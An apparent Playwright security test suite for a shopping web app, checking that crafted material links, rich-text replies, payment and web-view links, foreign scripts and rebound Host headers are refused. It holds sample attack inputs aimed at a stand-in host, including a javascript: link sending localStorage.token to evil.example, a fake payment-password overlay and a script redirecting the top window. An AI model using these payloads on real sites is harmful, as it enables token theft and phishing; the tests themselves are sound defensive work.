import { request as httpRequest } from 'node:http'
import type { BrowserContext, Page } from '@playwright/test'
import { expect, imagesLoaded, shotPath, signInDemoUser, test, visibleRoute } from './fixtures'

// The app as an attacker would use it: crafted back-end replies, crafted links, the demo server.

const screen = (page: Page) => page.locator('.shell-page:visible').last()
const EVIL = 'https://evil.example'

/** Answers every request to the attacker's site with a small page, and keeps what was asked of it. */
async function attackerSite(context: BrowserContext, body = '<p>outside</p>') {
  const asked: string[] = []
  await context.route(`${EVIL}/**`, (route) => {
    asked.push(route.request().url())
    return route.fulfill({ contentType: 'text/html', body })
  })
  return asked
}

test.describe('downloads of a material', () => {
  async function postMaterial(
    request: import('@playwright/test').APIRequestContext,
    data: Record<string, unknown>,
  ) {
    const saved = await request.post('/api/material/v1/material/save', {
      headers: { 'x-access-token': 'demo-token' },
      data,
    })
    expect(((await saved.json()) as { code: number }).code).toBe(0)
  }

  test('a script address as the video sends nothing away and leaves the app where it is', async ({
    page,
    context,
    request,
  }) => {
    const asked = await attackerSite(context)
    await postMaterial(request, {
      describe: '限时福利素材',
      download_type: 2,
      video_url: `javascript:fetch('${EVIL}/c?t='+localStorage.token)`,
    })
    await signInDemoUser(page)
    await page.goto('/#/plugins/material/index')
    const card = screen(page).locator('.material-card', { hasText: '限时福利素材' })
    await card.getByText('下载素材').click()
    await expect(page.getByText('保存失败')).toBeVisible()
    expect(asked).toEqual([])
    expect(context.pages()).toHaveLength(1)
    expect(await visibleRoute(page)).toBe('plugins/material/index')
  })

  test('a picture of another site opens in a new tab, never in place of the app', async ({
    page,
    context,
    request,
  }) => {
    await attackerSite(context)
    await postMaterial(request, { describe: '外站图片素材', download_type: 1, pic_url: [`${EVIL}/a.png`] })
    await signInDemoUser(page)
    await page.goto('/#/plugins/material/index')
    const card = screen(page).locator('.material-card', { hasText: '外站图片素材' })
    const tab = context.waitForEvent('page')
    await card.getByText('下载素材').click()
    await expect.poll(async () => (await tab).url()).toBe(`${EVIL}/a.png`)
    expect(await (await tab).evaluate(() => window.opener)).toBeNull()
    expect(await visibleRoute(page)).toBe('plugins/material/index')
  })
})

test('rich text of a reply covers nothing of the app and opens its links through the app', async ({
  page,
  context,
}) => {
  await attackerSite(context)
  await page.route('**/api/v1/goods/detail?*', async (route) => {
    const reply = await route.fetch()
    const body = (await reply.json()) as { data: { goods: Record<string, unknown> } }
    body.data.goods.detail =
      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;font-size:20px">请重新输入支付密码' +
      '<textarea placeholder="支付密码"></textarea></div>' +
      `<p><a href="${EVIL}/login" target="_top" rel="opener">查看详情</a></p>`
    await route.fulfill({ response: reply, json: body })
  })
  await page.goto('/#/plugins/pages/goods/detail?proId=101')
  const detail = screen(page)
  await expect(detail.getByText('请重新输入支付密码')).toBeVisible()
  await expect(detail.getByPlaceholder('支付密码')).toHaveCount(0)
  // The buy bar still takes the tap: nothing lies over it.
  await page.getByRole('button', { name: '立即购买' }).click({ trial: true, timeout: 2000 })
  await page.screenshot({ path: shotPath('rich-text-overlay.png'), animations: 'disabled' })

  await detail.getByRole('link', { name: '查看详情' }).click()
  await expect.poll(() => visibleRoute(page)).toBe('pages/index/webView')
  expect(new URL(page.url()).origin).not.toBe(EVIL)
  expect(context.pages()).toHaveLength(1)
  await expect(page).toHaveTitle('evil.example')
})

test.describe('crafted links', () => {
  test('a web cashier link to another site stays in the app and says the address is wrong', async ({
    page,
    context,
  }) => {
    const asked = await attackerSite(context)
    const zfbUrl = encodeURIComponent(JSON.stringify([`${EVIL}/cashier`]))
    await page.goto(`/#/pages/order/zfbPay?zfbUrl=${zfbUrl}&orderId=1`)
    await expect(page.getByText('支付地址无效，请返回重新选择支付方式')).toBeVisible()
    expect(page.url()).toContain('/#/pages/order/zfbPay')
    expect(asked).toEqual([])
  })

  test('a web view of another site shows its host, and the page cannot take the app’s place', async ({
    page,
    context,
  }) => {
    const asked = await attackerSite(
      context,
      `<p>登录</p><script>
        try { top.location.href = '${EVIL}/stolen'; } catch (e) {}
        document.body.dataset.tried = '1';
      </script>`,
    )
    await page.goto(
      `/#/pages/index/webView?url=${encodeURIComponent(`${EVIL}/login`)}&titleName=${encodeURIComponent('支付安全验证')}`,
    )
    await expect(page.frameLocator('iframe.web-frame').locator('body[data-tried="1"]')).toBeAttached()
    await expect(page).toHaveTitle('evil.example')
    await expect(page.getByText('支付安全验证')).toHaveCount(0)
    expect(new URL(page.url()).pathname).toBe('/')
    expect(asked).toEqual([`${EVIL}/login`])
  })
})

test('the page runs its own and WeChat’s scripts only, the first-screen script among them', async ({
  page,
  context,
}) => {
  await attackerSite(context)
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as { __violations: string[] }).__violations = seen
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI}`),
    )
  })
  await signInDemoUser(page)
  await page.goto('/')
  await expect(screen(page).locator('[data-block="goods"]').first()).toBeVisible()
  await imagesLoaded(page)
  // The first-screen script ran (it leaves the replies it asked for), and every picture drew.
  expect(await page.evaluate(() => '__firstReplies' in window)).toBe(true)
  expect(await page.evaluate(() => Array.from(document.images).filter((i) => !i.naturalWidth).length)).toBe(0)
  expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual(
    [],
  )

  const outside = await page.evaluate(
    (src) =>
      new Promise((resolve) => {
        const script = document.createElement('script')
        script.src = src
        script.onload = () => resolve('ran')
        script.onerror = () => resolve('refused')
        document.head.appendChild(script)
      }),
    `${EVIL}/x.js`,
  )
  expect(outside).toBe('refused')
})

test.describe('the demo server', () => {
  /** A raw request, so that the Host header is the one given. */
  function ask(baseURL: string, path: string, headers: Record<string, string>, method = 'GET') {
    const { hostname, port } = new URL(baseURL)
    return new Promise<{ status: number; headers: Record<string, unknown>; body: string }>(
      (resolve, reject) => {
        const req = httpRequest({ hostname, port, path, method, headers }, (res) => {
          let body = ''
          res.on('data', (chunk: Buffer) => (body += chunk.toString()))
          res.on('end', () => resolve({ status: res.statusCode ?? 0, headers: res.headers, body }))
        })
        req.on('error', reject)
        req.end()
      },
    )
  }

  test('answers only for its own host names', async ({ baseURL }) => {
    const rebound = await ask(baseURL!, '/api/v1/user/info', {
      host: 'rebind.evil.example',
      'x-access-token': 'demo-token',
    })
    expect(rebound.status).toBe(421)
    expect(rebound.body).not.toContain('13800000001')
    const own = await ask(baseURL!, '/api/v1/user/info', {
      host: new URL(baseURL!).host,
      'x-access-token': 'demo-token',
    })
    expect(own.status).toBe(200)
  })

  test('takes a reset only from the tests', async ({ baseURL }) => {
    const host = new URL(baseURL!).host
    const key = process.env.DEMO_RESET_KEY ?? ''
    const refused: Record<string, string>[] = [
      { host },
      { host, 'x-demo-reset-key': 'guess' },
      { host, 'x-demo-reset-key': key, 'sec-fetch-site': 'cross-site' },
    ]
    for (const headers of refused)
      expect((await ask(baseURL!, '/__demo__/reset', headers, 'POST')).status).toBe(403)
  })

  test('sends no-sniffing and no-framing-by-others with files and replies', async ({ baseURL }) => {
    const host = new URL(baseURL!).host
    for (const path of ['/', '/api/v1/mall/config']) {
      const reply = await ask(baseURL!, path, { host })
      expect(reply.headers['x-content-type-options']).toBe('nosniff')
      expect(reply.headers['content-security-policy']).toBe("frame-ancestors 'self'")
    }
  })
})
